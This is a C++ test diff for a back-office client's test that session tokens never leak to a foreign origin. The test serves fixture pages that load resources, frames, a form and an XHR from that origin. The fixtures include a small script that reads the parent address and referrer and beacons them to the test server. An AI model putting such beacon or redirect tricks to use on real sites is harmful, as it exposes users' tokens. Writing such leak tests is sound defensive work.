@@ -489,24 +489,29 @@ void BackOfficeBridgeTest::noTokenToAnotherOrigin()
     const std::string foreign = m_office.foreignBaseUrl() + "/admin/";
     m_office.setPage("/admin/leak.js", "var leakScript = 1;", "application/javascript");
     m_office.setPage("/admin/leak.css", "body { color: black; }", "text/css");
-    m_office.setPage("/admin/leak-frame.html",
-                     "<html><body><script>var parentAddress = 'blocked';"
-                     "try { parentAddress = String(parent.location.href); } catch (e) {}"
-                     "new Image().src = '/beacon?report=' + encodeURIComponent('referrer=' + document.referrer + "
-                     "';parent=' + parentAddress) + '&page=frame';</script></body></html>");
+    const std::string frame =
+        "<html><body><script>var parentAddress = 'blocked';"
+        "try { parentAddress = String(parent.location.href); } catch (e) {}"
+        "new Image().src = '/beacon?report=' + encodeURIComponent('referrer=' + "
+        "document.referrer + ';parent=' + parentAddress) + '&page=' + location.pathname;</script></body></html>";
+    m_office.setPage("/admin/leak-frame.html", frame);
+    m_office.setPage("/admin/leak-frame-moved.html", frame);
     m_office.setRedirect("/admin/moved-picture.php", foreign + "leak-moved.png");
+    m_office.setRedirect("/admin/moved-frame.php", foreign + "leak-frame-moved.html");
+    // "{f}" stands for the other origin's "/admin/".
+    const QString html =
+        QStringLiteral("<html><head><title>leak</title><script src='{f}leak.js'></script>"
+                       "<link rel='stylesheet' href='{f}leak.css'></head><body>"
+                       "<img src='{f}leak.png'><img src='/admin/moved-picture.php'>"
+                       "<iframe src='{f}leak-frame.html'></iframe><iframe src='/admin/moved-frame.php'></iframe>"
+                       "<a id='away' href='{f}leak-link.html'>away</a>"
+                       "<form id='post' method='post' action='{f}leak-form.php'><input name='f' value='1'></form>"
+                       "<script>var x = new XMLHttpRequest(); x.open('GET', '{f}leak-xhr.txt'); x.send();"
+                       "document.title = 'leak loaded';"
+                       "setTimeout(function () { document.getElementById('away').click();"
+                       "document.getElementById('post').submit(); }, 300);</script></body></html>");
     m_office.setPage("/admin/tokenleak.php",
-                     "<html><head><title>leak</title><script src='" + foreign + "leak.js'></script>"
-                     "<link rel='stylesheet' href='" + foreign + "leak.css'></head><body>"
-                     "<img src='" + foreign + "leak.png'><img src='/admin/moved-picture.php'>"
-                     "<iframe src='" + foreign + "leak-frame.html'></iframe>"
-                     "<a id='away' href='" + foreign + "leak-link.html'>away</a>"
-                     "<form id='post' method='post' action='" + foreign + "leak-form.php'>"
-                     "<input name='f' value='1'></form>"
-                     "<script>var x = new XMLHttpRequest(); x.open('GET', '" + foreign + "leak-xhr.txt');"
-                     "x.send(); document.title = 'leak loaded';"
-                     "setTimeout(function () { document.getElementById('away').click(); "
-                     "document.getElementById('post').submit(); }, 300);</script></body></html>");
+                     QString(html).replace(QStringLiteral("{f}"), QString::fromStdString(foreign)).toStdString());
 
     BackOfficeTabWidget widget;
     widget.addPageTab(new BackOfficeTabView(QStringLiteral("tokenleak")), QStringLiteral("leak"));
@@ -517,8 +522,9 @@ void BackOfficeBridgeTest::noTokenToAnotherOrigin()
         return [=](const HttpRequest& r) { return r.sequence > after && r.port == foreignPort && r.path == path; };
     };
     for (const char* path : {"/admin/leak.js", "/admin/leak.png", "/admin/leak-moved.png", "/admin/leak-frame.html",
-                             "/beacon", "/admin/leak-xhr.txt"})
+                             "/admin/leak-frame-moved.html", "/admin/leak-xhr.txt"})
         QVERIFY2(waitForRequests(m_office, foreignPath(path)), path);
+    QVERIFY(waitForRequests(m_office, foreignPath("/beacon"), 2)); // each frame's report
     settle(700); // the link and the form would have gone by now
 
     // The back office got the token in its page's query, as one value.
@@ -529,8 +535,8 @@ void BackOfficeBridgeTest::noTokenToAnotherOrigin()
             QCOMPARE(QString::fromStdString(r.param("token")), kToken);
 
     // The other origin saw no token anywhere, and no Referer at all.
-    const QStringList forms = {kToken, QString::fromLatin1(QUrl::toPercentEncoding(kToken)),
-                               QStringLiteral("S3cr3t"), QStringLiteral("token=")};
+    const QStringList forms = {kToken, QString::fromLatin1(QUrl::toPercentEncoding(kToken)), QStringLiteral("S3cr3t"),
+                               QStringLiteral("token=")};
     int seen = 0;
     for (const HttpRequest& r : m_office.requests()) {
         if (r.sequence <= after || r.port != foreignPort)
@@ -546,7 +552,7 @@ void BackOfficeBridgeTest::noTokenToAnotherOrigin()
         QVERIFY2(r.headers.count("referer") == 0, r.path.c_str());
         QVERIFY2(r.path != "/admin/leak-link.html" && r.path != "/admin/leak-form.php", r.path.c_str());
     }
-    QVERIFY(seen >= 6);
+    QVERIFY(seen >= 8);
 }
 
 void BackOfficeBridgeTest::callRefusedOnceTheDocumentLeftTheOrigin()
